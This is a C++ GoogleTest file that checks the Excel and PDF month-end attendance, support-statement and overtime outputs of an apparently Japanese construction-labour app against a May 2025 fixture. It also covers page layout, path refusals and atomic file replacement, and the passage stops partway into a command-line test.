/*
 * Checks the month-end outputs by writing real files and reading them back from disk. Records from
 * fixture() go into a Store, attendanceSheet, supportStatements and overtimeWatch turn them into
 * tables for May 2025, and the writers turn those into workbooks and PDFs. Workbooks are read back
 * through readXlsx as JSON, PDFs through the poppler tools as page facts and plain text. The
 * saku-cli test takes the same path through a separate process, so its data has to be saved to
 * disk first. The expected figures are literals that follow from fixture(), so a change to its
 * records has to be carried into the tests.
 */
#include "formats/month_end_files.h"
#include "month_end_fixture.h"

#include "core/month_end.h"
#include "formats/month_end_csv.h"
#include "platform/error.h"
#include "records.h"
#include "storage/store.h"
#include "test_support.h"

#include <gtest/gtest.h>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <functional>

using namespace saku;
using namespace saku::test;

namespace {

// Read as rich text this would come out as a bold A&B with the tags gone, so finding the whole
// string in the PDF text proves that names are printed literally.
const QString kMarkupName = QStringLiteral("<b>A&B</b>");

// May 2025, 480 minutes to a man-day; 3 May (a Saturday) and 4–6 May are
// national holidays, 7 May a company holiday, 10 May a plain Saturday.
//   r1 05-02 鈴木(e2) rate 24000, 本町ビル 08:00–17:00 less 60 = 480 min;
//            高橋(x1, 東和建設) 120 min at 15000; 佐藤(e1) 300 min at 20000 —
//            a duplicate of r2, left out; 田中さん (other) 240 min
//   r2 05-02 佐藤(e1) rate 20000, 本町ビル 480 min; 伊藤(x2, 東和建設) 120 min
//            without a rate
//   r3 05-10 鈴木(e2) rate 24000, 本町ビル 08:00–19:00 less 60 = 600 min;
//            高橋(x1) 480 min at 15000; 山川(x3, 山川組) 240 min at 16000
Data fixture() {
    Data d;
    // The order counts: the PDF test renames employees[0] and expects 鈴木 to keep his name.
    d.employees = {EmployeeOf("e1", "佐藤"), EmployeeOf("e2", "鈴木")};
    d.externalSupportCompanies = {CompanyOf("c1", "東和建設"), CompanyOf("c2", "山川組")};
    d.externalSupports = {SupportOf("x1", "高橋").company("c1"), SupportOf("x2", "伊藤").company("c1"),
                          SupportOf("x3", "山川").company("c2")};
    d.sites = {SiteOf("s1", "本町ビル")};
    // Only 7 May is set as data. The records list none of the national holidays, yet the header
    // colours expected for 3 and 4 May depend on them.
    d.companyHolidays = {CompanyHoliday{may(7)}};
    using T = CompanionType;
    // r1, which names 佐藤 as a companion, stands before his own report r2, so the duplicate is met
    // first. Counting both would give him 480 + 300 = 780 minutes, or 1.625 man-days, on 2 May
    // instead of the 1.0 the tests expect.
    d.reports = {
        ReportOf("r1").on(may(2)).employee("e2").by("鈴木").rate(24000).with(
            WorkOf()
                .site("本町ビル", "s1")
                .time(480, 1020, 60)
                .with({CompanionOf(T::externalSupport, "高橋").support("x1").minutes(120).rate(15000),
                       CompanionOf(T::employee, "佐藤").employee("e1").minutes(300).rate(20000),
                       CompanionOf(T::other, "田中さん").minutes(240)})),
        ReportOf("r2").on(may(2)).employee("e1").by("佐藤").rate(20000).with(
            WorkOf()
                .site("本町ビル", "s1")
                .time(480, 960)
                .with(CompanionOf(T::externalSupport, "伊藤").support("x2").minutes(120))),
        ReportOf("r3").on(may(10)).employee("e2").by("鈴木").rate(24000).with(
            WorkOf()
                .site("本町ビル", "s1")
                .time(480, 1140, 60)
                .with({CompanionOf(T::externalSupport, "高橋").support("x1").minutes(480).rate(15000),
                       CompanionOf(T::externalSupport, "山川").support("x3").minutes(240).rate(16000)})),
    };
    return d;
}

// The fixture's records in a loaded data set.
void putFixture(Data& data) {
    // Replaces these six collections whole, so calling it twice does not double the records.
    // Whatever else the data set holds stays as it was loaded.
    Data d = fixture();
    data.employees = d.employees;
    data.externalSupportCompanies = d.externalSupportCompanies;
    data.externalSupports = d.externalSupports;
    data.sites = d.sites;
    data.companyHolidays = d.companyHolidays;
    data.reports = d.reports;
}

// A data folder holding the fixture.
class MonthEndFilesTest : public ::testing::Test {
protected:
    // Declared before the store so that it is destroyed after it: members go in reverse order, and
    // the folder is deleted from disk with this object.
    QTemporaryDir tmp;
    Store store;
    QString out;  // a folder for the outputs

    void SetUp() override {
        // Loading comes first, because it ties the store to its folder and putFixture then
        // overwrites the loaded collections. Saving last puts the same records on disk, which
        // gives the failure test real files to compare.
        store.load(tmp.filePath(QStringLiteral("data")));
        putFixture(store.data);
        store.save();
        // Beside the data folder, not inside it: paths under the data folder are refused by the
        // writers, and the two trees can be compared separately.
        out = tmp.filePath(QStringLiteral("out"));
        QDir().mkpath(out);
    }

    // Only joins the strings; a subfolder in the name is not created, which the failure test
    // relies on.
    QString path(const QString& name) const { return out + QLatin1Char('/') + name; }
};

QJsonObject sheetOf(const QJsonObject& book, int index) {
    // An index past the end gives an empty object instead of a crash, since QJsonArray::at returns
    // an undefined value there. The caller's checks then fail on empty names and values.
    return book.value(QStringLiteral("sheets")).toArray().at(index).toObject();
}

QJsonArray rowOf(const QJsonObject& sheet, int row) {
    // Rows count from 0 here, while the freeze and print settings of a workbook count from 1: row
    // 0 is spreadsheet row 1.
    return sheet.value(QStringLiteral("rows")).toArray().at(row).toArray();
}

// The row whose first cells read `first` (several columns may be given).
QJsonArray rowStarting(const QJsonObject& sheet, const QStringList& first) {
    // Takes the first row that matches and compares only as many cells as were given. An empty,
    // missing or non-text cell reads as "", so {"自社", "", "佐藤"} finds the row whose company column
    // is blank. Without a match the test is marked as failed but goes on with an empty row.
    for (const QJsonValue& row : sheet.value(QStringLiteral("rows")).toArray()) {
        const QJsonArray cells = row.toArray();
        bool same = true;
        for (qsizetype i = 0; i < first.size(); ++i)
            if (cells.at(i).toObject().value(QStringLiteral("value")).toString() != first[i]) same = false;
        if (same) return cells;
    }
    ADD_FAILURE() << "no row " << first.join(' ').toStdString();
    return {};
}

// A cell's type, value and number format as openpyxl reads them; a missing
// cell is {}.
struct Expect {
    // With nullptr here the other two members are ignored.
    const char* type;  // nullptr: no value
    QJsonValue value;
    const char* format;
};

void expectCell(const QJsonArray& row, int column, const Expect& e, const char* what) {
    SCOPED_TRACE(what);
    const QJsonValue cell = row.at(column);
    // An empty cell may come back as null, or not at all when the row ends before it; both count
    // as no value. A 0 or an empty text does not, so this also tells a blank from a written zero.
    if (!e.type) {
        EXPECT_TRUE(cell.isNull() || cell.isUndefined()) << "column " << column;
        return;
    }
    const QJsonObject c = cell.toObject();
    // Type, value and format are checked apart, because a figure stored as text or a duration
    // stored as a plain number could look right on screen and still be wrong to calculate with.
    EXPECT_EQ(c.value(QStringLiteral("type")).toString(), QString::fromLatin1(e.type)) << "column " << column;
    EXPECT_EQ(c.value(QStringLiteral("value")), e.value) << "column " << column;
    EXPECT_EQ(c.value(QStringLiteral("format")).toString(), QString::fromLatin1(e.format)) << "column " << column;
}

// Runs a poppler tool; the test fails when the tool fails.
QString tool(const QString& program, const QStringList& args) {
    QProcess p;
    p.start(program, args);
    // Waits without a time limit. waitForFinished also returns false when the program could not be
    // started, so an absent tool ends up here too. The empty result then makes the caller's own
    // checks fail as well.
    if (!p.waitForFinished(-1) || p.exitStatus() != QProcess::NormalExit || p.exitCode() != 0) {
        ADD_FAILURE() << program.toStdString() << " failed: " << p.readAllStandardError().toStdString();
        return {};
    }
    return QString::fromUtf8(p.readAllStandardOutput());
}

struct PdfInfo {
    // Values that no real PDF has: if the pdfinfo output lacks a line, the comparison in the test
    // fails instead of passing by chance.
    int pages = -1;
    double width = 0, height = 0;
};

PdfInfo pdfInfo(const QString& pdf) {
    const QString info = tool(QStringLiteral("pdfinfo"), {pdf});
    PdfInfo r;
    const auto pages = QRegularExpression(QStringLiteral("Pages:\\s+(\\d+)")).match(info);
    if (pages.hasMatch()) r.pages = pages.captured(1).toInt();
    // Sizes are in points, 72 to the inch. A4 is 210 × 297 mm, and 297 / 25.4 × 72 = 841.89 and
    // 210 / 25.4 × 72 = 595.28, the figures the tests expect.
    const auto size = QRegularExpression(QStringLiteral("Page size:\\s+([\\d.]+) x ([\\d.]+) pts")).match(info);
    if (size.hasMatch()) {
        r.width = size.captured(1).toDouble();
        r.height = size.captured(2).toDouble();
    }
    return r;
}

// The text of one page (from 1), or of all with 0.
QString pdfText(const QString& pdf, int page = 0) {
    // UTF-8 is asked for because tool() decodes the output as UTF-8; the Japanese names would not
    // survive another encoding.
    QStringList args{QStringLiteral("-enc"), QStringLiteral("UTF-8")};
    // The same number as first and last page limits the text to that page.
    if (page > 0) args << "-f" << QString::number(page) << "-l" << QString::number(page);
    // The closing "-" sends the text to standard output, where tool() picks it up, instead of to a
    // file next to the PDF.
    return tool(QStringLiteral("pdftotext"), args << pdf << QStringLiteral("-"));
}

}  // namespace

// ---- Excel ----

// The attendance sheet: a title row, then the header (frozen, printed on
// every page), man-days as numbers in 0.00, yen in #,##0, "算出未完了" for a
// row with an unrated item, nothing for others' cost, and a bold totals row.
TEST_F(MonthEndFilesTest, AttendanceWorkbookHoldsTypedFiguresAndMarkedDays) {
    const AttendanceSheet sheet = attendanceSheet(store.data, kMay);
    writeAttendanceXlsx(path("出面表.xlsx"), store, sheet);
    const QJsonObject book = readXlsx(path("出面表.xlsx"));
    ASSERT_EQ(book.value("sheets").toArray().size(), 1);
    const QJsonObject ws = sheetOf(book, 0);
    EXPECT_EQ(ws.value("name").toString(), "出面表 2025-05");
    // The pane is frozen above A3, so spreadsheet rows 1 and 2 stay in view, the same two rows
    // that titleRows repeats in print.
    EXPECT_EQ(ws.value("freeze").toString(), "A3");
    EXPECT_EQ(ws.value("orientation").toString(), "landscape");
    EXPECT_EQ(ws.value("paper").toInt(), 9);  // A4
    EXPECT_TRUE(ws.value("fitToPage").toBool());
    // One page wide and 0 for the height, which means as many pages as the rows need. A long month
    // is then not squeezed onto one sheet.
    EXPECT_EQ(ws.value("fitToWidth").toInt(), 1);
    EXPECT_EQ(ws.value("fitToHeight").toInt(), 0);
    EXPECT_EQ(ws.value("titleRows").toString(), "$1:$2");
    EXPECT_EQ(rowOf(ws, 0).at(0).toObject().value("value").toString(), "出面表　2025年5月");

    const QJsonArray header = rowOf(ws, 1);
    // Three columns that name the person, one for each of the 31 days, then days, man-days and
    // cost. Day d is therefore in column 2 + d, and the closing columns are 34, 35 and 36.
    ASSERT_EQ(header.size(), 3 + 31 + 3);
    EXPECT_EQ(header.at(2).toObject().value("value").toString(), "氏名");
    EXPECT_EQ(header.at(36).toObject().value("value").toString(), "人工代");
    // Red for Sundays, national and company holidays; blue for a plain Saturday.
    const struct {
        int day;
        const char* color;
    } marks[] = {{1, nullptr},    {2, nullptr},     {3, "FFE53935"}, {4, "FFE53935"},
                 {7, "FFE53935"}, {10, "FF1E88E5"}, {11, "FFE53935"}};
    // The colour of an ordinary header cell is read from the file, so the test does not depend on
    // what the default text colour is.
    const QJsonValue plain = header.at(2).toObject().value("color");  // as "氏名"
    for (const auto& m : marks) {
        const QJsonObject cell = header.at(2 + m.day).toObject();
        EXPECT_EQ(cell.value("value").toString(), sheet.days[size_t(m.day - 1)].header());
        EXPECT_TRUE(cell.value("bold").toBool());
        EXPECT_EQ(cell.value("color"), m.color ? QJsonValue(m.color) : plain) << m.day;
    }

    // Rows in the sheet's order: 佐藤, 鈴木, 高橋, 伊藤, 山川, 田中さん, 合計.
    ASSERT_EQ(ws.value("rows").toArray().size(), 2 + 6 + 1);
    // Stands for a blank cell. It is expected for a day without work, for the cost of an "other"
    // person and for the cost in the totals row.
    const Expect none{nullptr, {}, nullptr};
    // Man-days are minutes / 480 and the cost is man-days × rate. For 鈴木: 480 / 480 + 600 / 480 =
    // 1.0 + 1.25 = 2.25, and 2.25 × 24000 = 54000. For 高橋: 120 / 480 + 480 / 480 = 1.25, and 1.25
    // × 15000 = 18750. The 8 days in the totals add up each person's days, 1 + 2 + 2 + 1 + 1 + 1,
    // with 山川 included although he has no entry in this table.
    const struct {
        QStringList first;
        int day2Column;
        Expect day2, day10, days, manDays, cost;
    } rows[] = {
        {{"自社", "", "佐藤"},
         4,
         {"number", 1.0, "0.00"},
         none,
         {"number", 1, "General"},
         {"number", 1.0, "0.00"},
         {"number", 20000, "#,##0"}},
        {{"自社", "", "鈴木"},
         4,
         {"number", 1.0, "0.00"},
         {"number", 1.25, "0.00"},
         {"number", 2, "General"},
         {"number", 2.25, "0.00"},
         {"number", 54000, "#,##0"}},
        {{"応援", "東和建設", "高橋"},
         4,
         {"number", 0.25, "0.00"},
         {"number", 1.0, "0.00"},
         {"number", 2, "General"},
         {"number", 1.25, "0.00"},
         {"number", 18750, "#,##0"}},
        {{"応援", "東和建設", "伊藤"},
         4,
         {"number", 0.25, "0.00"},
         none,
         {"number", 1, "General"},
         {"number", 0.25, "0.00"},
         {"text", "算出未完了", "General"}},
        {{"その他", "", "田中さん"},
         4,
         {"number", 0.5, "0.00"},
         none,
         {"number", 1, "General"},
         {"number", 0.5, "0.00"},
         none},
        // 2 May: 480 + 480 + 120 + 120 + 240; 10 May: 600 + 480 + 240.
        {{"合計", "", ""},
         4,
         {"number", 3.0, "0.00"},
         {"number", 2.75, "0.00"},
         {"number", 8, "General"},
         {"number", 5.75, "0.00"},
         none},
    };
    for (const auto& r : rows) {
        const std::string what = r.first.join(' ').toStdString();
        const QJsonArray cells = rowStarting(ws, r.first);
        // Nobody worked on 1 May, so the column is blank even in the totals row, not 0.
        expectCell(cells, 3, none, (what + " 1st").c_str());
        // Column 4 is 2 May and column 12 is 10 May, by the 2 + day rule of the header.
        expectCell(cells, r.day2Column, r.day2, (what + " 2nd").c_str());
        expectCell(cells, 12, r.day10, (what + " 10th").c_str());
        expectCell(cells, 34, r.days, (what + " days").c_str());
        expectCell(cells, 35, r.manDays, (what + " man-days").c_str());
        expectCell(cells, 36, r.cost, (what + " cost").c_str());
    }
    EXPECT_TRUE(rowStarting(ws, {"合計"}).at(0).toObject().value("bold").toBool());
    // The counterpart of the check above: without it a sheet set wholly in bold would pass.
    EXPECT_FALSE(rowStarting(ws, {"自社", "", "佐藤"}).at(2).toObject().value("bold").toBool());
}

// One sheet per company, named after it: dates as dates, working time as
// h:mm, man-days, rates and amounts as numbers; an unrated line says so in
// its rate and amount, and the note counts the lines left out of the total.
TEST_F(MonthEndFilesTest, StatementWorkbookHasOneSheetPerCompany) {
    const std::vector<SupportStatement> statements = supportStatements(store.data, kMay);
    writeStatementsXlsx(path("明細.xlsx"), store, statements);
    const QJsonObject book = readXlsx(path("明細.xlsx"));
    // 東和建設 has two supporters and 山川組 one, yet each company gets a single sheet.
    ASSERT_EQ(book.value("sheets").toArray().size(), 2);
    EXPECT_EQ(sheetOf(book, 0).value("name").toString(), "東和建設");
    EXPECT_EQ(sheetOf(book, 1).value("name").toString(), "山川組");

    const QJsonObject ws = sheetOf(book, 0);
    EXPECT_EQ(ws.value("freeze").toString(), "A3");
    EXPECT_EQ(ws.value("orientation").toString(), "portrait");
    EXPECT_EQ(ws.value("paper").toInt(), 9);
    EXPECT_EQ(rowOf(ws, 0).at(0).toObject().value("value").toString(), "応援会社別明細　東和建設　2025年5月");
    const QJsonArray header = rowOf(ws, 1);
    QStringList titles;
    for (const QJsonValue& c : header) titles << c.toObject().value("value").toString();
    // Compares the whole list, so an added, dropped or moved column fails here before the checks
    // by column number below become misleading.
    EXPECT_EQ(titles, QStringList({"日付", "現場", "氏名", "報告者", "作業時間", "人工", "単価", "金額"}));

    const Expect none{nullptr, {}, nullptr};
    // Lines by date, site and name (伊藤 before 高橋 by character code).
    const struct {
        int row;
        QJsonValue date;
        const char* name;
        const char* reporter;
        int minutes;
        double manDays;
        Expect rate, amount;
    } lines[] = {
        {2,
         "2025-05-02T00:00:00",
         "伊藤",
         "佐藤",
         120,
         0.25,
         {"text", "未設定", "General"},
         {"text", "算出未完了", "General"}},
        {3, "2025-05-02T00:00:00", "高橋", "鈴木", 120, 0.25, {"number", 15000, "#,##0"}, {"number", 3750, "#,##0"}},
        {4, "2025-05-10T00:00:00", "高橋", "鈴木", 480, 1.0, {"number", 15000, "#,##0"}, {"number", 15000, "#,##0"}},
    };
    for (const auto& l : lines) {
        const QJsonArray cells = rowOf(ws, l.row);
        const std::string what = "line " + std::to_string(l.row);
        // The time of day in the expected value comes from how the reader gives a date; the cell
        // itself shows only yyyy/mm/dd.
        expectCell(cells, 0, {"date", l.date, "yyyy/mm/dd"}, what.c_str());
        expectCell(cells, 1, {"text", "本町ビル", "General"}, what.c_str());
        expectCell(cells, 2, {"text", l.name, "General"}, what.c_str());
        expectCell(cells, 3, {"text", l.reporter, "General"}, what.c_str());
        expectCell(cells, 4, {"duration", l.minutes, "[h]:mm"}, what.c_str());
        expectCell(cells, 5, {"number", l.manDays, "0.00"}, what.c_str());
        expectCell(cells, 6, l.rate, what.c_str());
        expectCell(cells, 7, l.amount, what.c_str());
    }
    // An unrated line counts in the time but not in the money. 伊藤 therefore has 120 minutes and
    // 0.25 man-days but the number 0 as amount, and the total has 600 + 120 = 720 minutes, 1.5
    // man-days and only the 18750 of 高橋.
    const struct {
        QStringList first;
        int minutes;
        double manDays;
        int amount;
    } sums[] = {
        {{"氏名別小計", "", "高橋"}, 600, 1.25, 18750},
        {{"氏名別小計", "", "伊藤"}, 120, 0.25, 0},
        {{"現場別小計", "本町ビル"}, 720, 1.5, 18750},
        {{"合計"}, 720, 1.5, 18750},
    };
    for (const auto& s : sums) {
        const std::string what = s.first.join(' ').toStdString();
        const QJsonArray cells = rowStarting(ws, s.first);
        expectCell(cells, 4, {"duration", s.minutes, "[h]:mm"}, what.c_str());
        expectCell(cells, 5, {"number", s.manDays, "0.00"}, what.c_str());
        // Subtotals and totals leave the rate column blank.
        expectCell(cells, 6, none, what.c_str());
        expectCell(cells, 7, {"number", s.amount, "#,##0"}, what.c_str());
    }
    EXPECT_TRUE(rowStarting(ws, {"合計"}).at(7).toObject().value("bold").toBool());
    // The note has to be the last row, below the total.
    const QJsonArray all = ws.value("rows").toArray();
    EXPECT_EQ(all.last().toArray().at(0).toObject().value("value").toString(), "単価未設定の1件は金額に含みません");
    // A company without unrated lines has no such note.
    const QJsonArray other = sheetOf(book, 1).value("rows").toArray();
    EXPECT_EQ(other.last().toArray().at(0).toObject().value("value").toString(), "合計");

    // Without any statement the book still opens, with the header alone.
    writeStatementsXlsx(path("空.xlsx"), store, {});
    const QJsonObject empty = sheetOf(readXlsx(path("空.xlsx")), 0);
    EXPECT_EQ(empty.value("rows").toArray().size(), 1);
}

// The overtime table: its title and note above the frozen header, minutes
// as h:mm.
TEST_F(MonthEndFilesTest, OvertimeWorkbookShowsMinutesAsHoursAndMinutes) {
    writeOvertimeXlsx(path("時間外.xlsx"), store, overtimeWatch(store.data, kMay));
    const QJsonObject ws = sheetOf(readXlsx(path("時間外.xlsx")), 0);
    EXPECT_EQ(ws.value("name").toString(), "時間外の目安 2025-05");
    // One row lower than in the other two workbooks, because the note stands between the title and
    // the header.
    EXPECT_EQ(ws.value("freeze").toString(), "A4");
    EXPECT_EQ(rowOf(ws, 1).at(0).toObject().value("value").toString(), overtimeNote());
    EXPECT_EQ(rowOf(ws, 2).at(4).toObject().value("value").toString(), "2〜6か月平均の最大");
    // Title, note and header, then the two employees. Outside supporters and others get no row
    // here, though they worked in the same month.
    ASSERT_EQ(ws.value("rows").toArray().size(), 3 + 2);
    // 鈴木 worked 600 minutes on Saturday 10 May: 120 beyond 8 hours.
    const QJsonArray suzuki = rowStarting(ws, {"鈴木"});
    expectCell(suzuki, 1, {"duration", 120, "[h]:mm"}, "overtime");
    // Work on a plain Saturday is counted as overtime and not as holiday work. The 0 is a written
    // duration, where the attendance sheet would leave a blank.
    expectCell(suzuki, 2, {"duration", 0, "[h]:mm"}, "holiday");
    expectCell(suzuki, 3, {"duration", 120, "[h]:mm"}, "total");
    expectCell(suzuki, 5, {"duration", 120, "[h]:mm"}, "year");
    expectCell(suzuki, 6, {"number", 0, "General"}, "months over 45");
    // 佐藤 worked exactly 480 minutes on 2 May, which is the limit and not beyond it.
    expectCell(rowStarting(ws, {"佐藤"}), 1, {"duration", 0, "[h]:mm"}, "佐藤 overtime");
}

// ---- PDF ----

// The attendance sheet on one landscape page: names as written (never read
// as markup), the office, the cost mark and the totals.
TEST_F(MonthEndFilesTest, AttendancePdfIsOneLandscapePageForASmallMonth) {
    // Changed in memory only. The reports still carry the id e1, so the new name reaches the sheet
    // through the employee record.
    store.data.employees[0].name = kMarkupName;
    writeAttendancePdf(path("出面表.pdf"), store, attendanceSheet(store.data, kMay), QStringLiteral("本社事務所"));
    const PdfInfo info = pdfInfo(path("出面表.pdf"));
    EXPECT_EQ(info.pages, 1);
    EXPECT_NEAR(info.width, 841.89, 0.1);
    EXPECT_NEAR(info.height, 595.28, 0.1);
    const QString text = pdfText(path("出面表.pdf"));
    // pdftotext gives no cell positions, so this only shows that the texts are on the page. The
    // figures are those of the workbook: 54,000 yen for 鈴木 and 5.75 man-days in total.
    for (const QString& expected :
         {QStringLiteral("出面表"), QStringLiteral("2025年5月"), QStringLiteral("本社事務所"), kMarkupName,
          QStringLiteral("鈴木"), QStringLiteral("田中さん"), QStringLiteral("東和建設"), QStringLiteral("算出未完了"),
          QStringLiteral("¥54,000"), QStringLiteral("出面日数"), QStringLiteral("合計"), QStringLiteral("5.75")})
        EXPECT_TRUE(text.contains(expected)) << expected.toStdString();
}

// A sheet longer than a page repeats the title and the header rows on every
// page; the totals row comes once, at the end.
TEST_F(MonthEndFilesTest, AttendancePdfRepeatsTheHeaderOnEveryPage) {
    // Adds 90 people with one report each, spread over the 31 days by the remainder. The numbers
    // are padded to three digits so that no name is part of another: 社員1 would also be found
    // inside 社員10, and a lost person could go unnoticed.
    for (int i = 0; i < 90; ++i) {
        const QString id = QStringLiteral("m%1").arg(i, 3, 10, QLatin1Char('0'));
        store.data.employees.push_back(Employee(id, QStringLiteral("社員%1").arg(i, 3, 10, QLatin1Char('0')), may(1)));
        store.data.reports.push_back(ReportOf(QStringLiteral("rm%1").arg(i))
                                         .on(may(1 + i % 31))
                                         .employee(id)
                                         .rate(20000)
                                         .with(WorkOf().site("本町ビル", "s1").time(480, 960)));
    }
    const AttendanceSheet sheet = attendanceSheet(store.data, kMay);
    writeAttendancePdf(path("long.pdf"), store, sheet, QString());
    const PdfInfo info = pdfInfo(path("long.pdf"));
    // Three pages give at least one that is neither the first nor the last. It is an assertion
    // because the loop below would check little, or nothing, with fewer pages.
    ASSERT_GE(info.pages, 3);
    EXPECT_GT(info.width, info.height);
    QString all;
    for (int page = 1; page <= info.pages; ++page) {
        SCOPED_TRACE(page);
        const QString text = pdfText(path("long.pdf"), page);
        for (const char* header : {"出面表", "2025年5月", "区分", "氏名", "出面日数", "人工計", "人工代", "31"})
            EXPECT_TRUE(text.contains(QString::fromUtf8(header))) << header;
        // The footer's spaces are too narrow for pdftotext to see.
        EXPECT_TRUE(QString(text).remove(' ').contains(QStringLiteral("%1/%2").arg(page).arg(info.pages)));
        // True on the last page and false on the others. This works because the repeated header
        // says 人工計, which does not contain 合計.
        EXPECT_EQ(text.contains(QStringLiteral("合計")), page == info.pages);
        all += text;
    }
    // Every person is on some page.
    for (const AttendanceRow& row : sheet.rows) EXPECT_TRUE(all.contains(row.name)) << row.name.toStdString();
}

// One company per page group, each headed with its name, the month and the
// office; the subtotals, the total and the note of the unrated lines.
TEST_F(MonthEndFilesTest, StatementPdfStartsEachCompanyOnANewPortraitPage) {
    writeStatementsPdf(path("明細.pdf"), store, supportStatements(store.data, kMay), QStringLiteral("本社事務所"));
    const PdfInfo info = pdfInfo(path("明細.pdf"));
    EXPECT_EQ(info.pages, 2);
    EXPECT_NEAR(info.width, 595.28, 0.1);
    EXPECT_NEAR(info.height, 841.89, 0.1);
    const QString first = pdfText(path("明細.pdf"), 1);
    for (const char* expected :
         {"東和建設", "2025年5月", "本社事務所", "日付", "報告者", "伊藤", "高橋", "未設定", "算出未完了", "氏名別小計",
          "現場別小計", "合計", "¥18,750", "単価未設定の1件は金額に含みません"})
        EXPECT_TRUE(first.contains(QString::fromUtf8(expected))) << expected;
    // Neither company's name may show up on the other's page, since each statement goes to a
    // different company.
    EXPECT_FALSE(first.contains(QStringLiteral("山川組")));
    const QString second = pdfText(path("明細.pdf"), 2);
    EXPECT_TRUE(second.contains(QStringLiteral("山川組")));
    // The one line of 山川: 240 / 480 × 16000 = 8000.
    EXPECT_TRUE(second.contains(QStringLiteral("¥8,000")));
    EXPECT_FALSE(second.contains(QStringLiteral("東和建設")));
    EXPECT_FALSE(second.contains(QStringLiteral("単価未設定")));

    // A company with more lines than a page goes on over pages of its own,
    // each with its heading and the header.
    for (int i = 0; i < 70; ++i)
        store.data.reports.push_back(ReportOf(QStringLiteral("rs%1").arg(i))
                                         .on(may(20))
                                         .by("鈴木")
                                         .with(WorkOf()
                                                   .site("本町ビル", "s1")
                                                   .time(480, 960)
                                                   .with(CompanionOf(CompanionType::externalSupport, "山川")
                                                             .support("x3")
                                                             .minutes(480)
                                                             .rate(16000))));
    writeStatementsPdf(path("長い明細.pdf"), store, supportStatements(store.data, kMay), QString());
    const PdfInfo longer = pdfInfo(path("長い明細.pdf"));
    ASSERT_GE(longer.pages, 3);
    EXPECT_TRUE(pdfText(path("長い明細.pdf"), 1).contains(QStringLiteral("東和建設")));
    const QString firstOfTwo = pdfText(path("長い明細.pdf"), 2);
    EXPECT_TRUE(firstOfTwo.contains(QStringLiteral("山川組")));
    // The mark for a continued statement belongs on the follow-up pages only, not on the one where
    // the company starts.
    EXPECT_FALSE(firstOfTwo.contains(QStringLiteral("（続き）")));
    for (int page = 3; page <= longer.pages; ++page) {
        const QString text = pdfText(path("長い明細.pdf"), page);
        EXPECT_TRUE(text.contains(QStringLiteral("山川組")) && text.contains(QStringLiteral("（続き）")) &&
                    text.contains(QStringLiteral("報告者")))
            << page;
        EXPECT_FALSE(text.contains(QStringLiteral("東和建設"))) << page;
    }
    EXPECT_TRUE(pdfText(path("長い明細.pdf"), longer.pages).contains(QStringLiteral("合計")));

    // No statements still give a PDF with one page, as the workbook still gets one sheet.
    writeStatementsPdf(path("空.pdf"), store, {}, QString());
    EXPECT_EQ(pdfInfo(path("空.pdf")).pages, 1);
}

// ---- failures ----

// A folder that does not exist and a path over the managed data: the
// message names the file, nothing is left behind and the data stays as it was.
TEST_F(MonthEndFilesTest, FailuresNameTheFileAndLeaveNothing) {
    // The tables are built once, before the snapshots, so that inside the loop only the writers
    // are at work.
    const AttendanceSheet sheet = attendanceSheet(store.data, kMay);
    const std::vector<SupportStatement> statements = supportStatements(store.data, kMay);
    const OvertimeWatch watch = overtimeWatch(store.data, kMay);
    // Gives the five writers one common form, path in and nothing out, so that each is tried with
    // each target: 5 × 4 = 20 attempts. The lambdas hold references to the tables above and must
    // not outlive this test.
    const std::vector<std::pair<const char*, std::function<void(const QString&)>>> writers = {
        {"attendance xlsx", [&](const QString& p) { writeAttendanceXlsx(p, store, sheet); }},
        {"statements xlsx", [&](const QString& p) { writeStatementsXlsx(p, store, statements); }},
        {"overtime xlsx", [&](const QString& p) { writeOvertimeXlsx(p, store, watch); }},
        {"attendance pdf", [&](const QString& p) { writeAttendancePdf(p, store, sheet, QString()); }},
        {"statements pdf", [&](const QString& p) { writeStatementsPdf(p, store, statements, QString()); }},
    };
    const QString root = store.root();
    // A null message means that only the path has to appear in the error. The last target is a new
    // name inside the data folder, so the refusal covers more than the files that the store itself
    // writes.
    const struct {
        QString path;
        const char* message;
    } cases[] = {
        {path("no-such-folder/月次.out"), nullptr},
        {root + "/data.json", "データフォルダの管理ファイル"},
        {root + "/database.json", "データフォルダの管理ファイル"},
        {root + "/photos/月次.out", "データフォルダの管理ファイル"},
    };
    const auto dataBefore = snapshotTree(root);
    const auto outBefore = snapshotTree(out);
    for (const auto& [kind, write] : writers) {
        for (const auto& c : cases) {
            SCOPED_TRACE(std::string(kind) + " " + c.path.toStdString());
            try {
                write(c.path);
                // Reached only when the writer returned without an error. An exception of another
                // type is not caught here and fails the test through gtest.
                ADD_FAILURE() << "written";
            } catch (const Error& e) {
                EXPECT_TRUE(e.message().contains(c.path)) << e.message().toStdString();
                if (c.message) {
                    EXPECT_TRUE(e.message().startsWith(QString::fromUtf8(c.message)));
                }
            }
        }
    }
    // Comparing whole trees also catches a stray temporary file or a changed byte in the data,
    // which a look at the target alone would miss.
    EXPECT_EQ(snapshotTree(root), dataBefore);
    EXPECT_EQ(snapshotTree(out), outBefore);
    // The writers must not create the folder they were pointed at.
    EXPECT_FALSE(QFile::exists(path("no-such-folder")));
}

// A new file replaces an old one only once it is complete.
TEST_F(MonthEndFilesTest, ReplacesAnExistingFileWhole) {
    writeFile(path("a.xlsx"), "old");
    writeFile(path("a.pdf"), "old");
    writeAttendanceXlsx(path("a.xlsx"), store, attendanceSheet(store.data, kMay));
    writeAttendancePdf(path("a.pdf"), store, attendanceSheet(store.data, kMay), QString());
    EXPECT_EQ(sheetOf(readXlsx(path("a.xlsx")), 0).value("name").toString(), "出面表 2025-05");
    EXPECT_TRUE(readFile(path("a.pdf")).startsWith("%PDF-"));
    // Hidden files are listed too, so a leftover temporary file with a leading dot would show up
    // as a third name.
    EXPECT_EQ(QDir(out).entryList(QDir::Files | QDir::Hidden), QStringList({"a.pdf", "a.xlsx"}));
}

// ---- saku-cli ----

TEST(MonthEndFilesCli, CommandsWriteExcelAndPdf) {
    QTemporaryDir tmp;
    const QString dir = tmp.filePath(QStringLiteral("data"));
    {
        // The inner block ends the store before the first command runs, so the commands work from
        // what was saved and not beside an open store.
        Store store;
        store.load(dir);
        putFixture(store.data);
        store.save();
    }
    auto path = [&tmp](const QString& name) { return tmp.filePath(name); };
    // Taken before the first command and compared at the very end, so it covers the successful,
    // the rejected and the failing runs together.
    const auto before = snapshotTree(dir);
    // Takes the list by value, because << appends to it. The output path must be the last argument
